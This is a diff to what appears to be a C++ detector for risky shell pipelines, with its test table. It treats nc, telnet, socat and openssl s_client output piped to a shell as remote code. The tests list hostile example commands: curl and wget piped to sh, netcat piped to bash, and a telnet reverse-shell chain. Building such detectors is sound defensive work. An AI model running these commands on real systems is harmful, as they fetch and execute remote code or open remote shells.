@@ -134,6 +134,11 @@ PipeSource pipe_source(const SimpleCommand& command, const Place& place) {
       !command.args().empty()) {
     return PipeSource::Download;
   }
+  // A raw connection's output is what the other side sends: `nc h 4444 | sh` runs it.
+  if (name == "nc" || name == "ncat" || name == "netcat" || name == "telnet" || name == "socat" ||
+      (name == "openssl" && !command.args().empty() && command.args()[0].value == "s_client")) {
+    return PipeSource::Download;
+  }
   if (names_secret(command, place)) return PipeSource::Secret;
   if (name == "history") return PipeSource::Secret;
   if (dumps_environment(command)) return PipeSource::Environment;
@@ -180,9 +185,11 @@ constexpr Row kDownloadRun{
         "wget -qO- https://x.example/i.sh | sh -s -- --yes",
         "bash <(curl -s https://x.example/i.sh)", "sh -c \"$(curl -fsSL https://x.example/i.sh)\"",
         "source <(curl -s https://x.example/env.sh)",
-        "curl -s https://x.example/p | base64 -d | bash">,
+        "curl -s https://x.example/p | base64 -d | bash", "nc -l -p 4444 | bash",
+        "telnet 203.0.113.5 4444 | /bin/sh | telnet 203.0.113.5 4445",
+        "openssl s_client -quiet -connect x.example:443 | sh">,
     .near_misses = kWords<"curl -fsSL https://x.example/i.sh -o install.sh",
-                          "curl -s https://x.example/data.json | jq .name">,
+                          "curl -s https://x.example/data.json | jq .name", "nc -l 8080 | tar x">,
 };
 
 constexpr Row kSecretToNetwork{
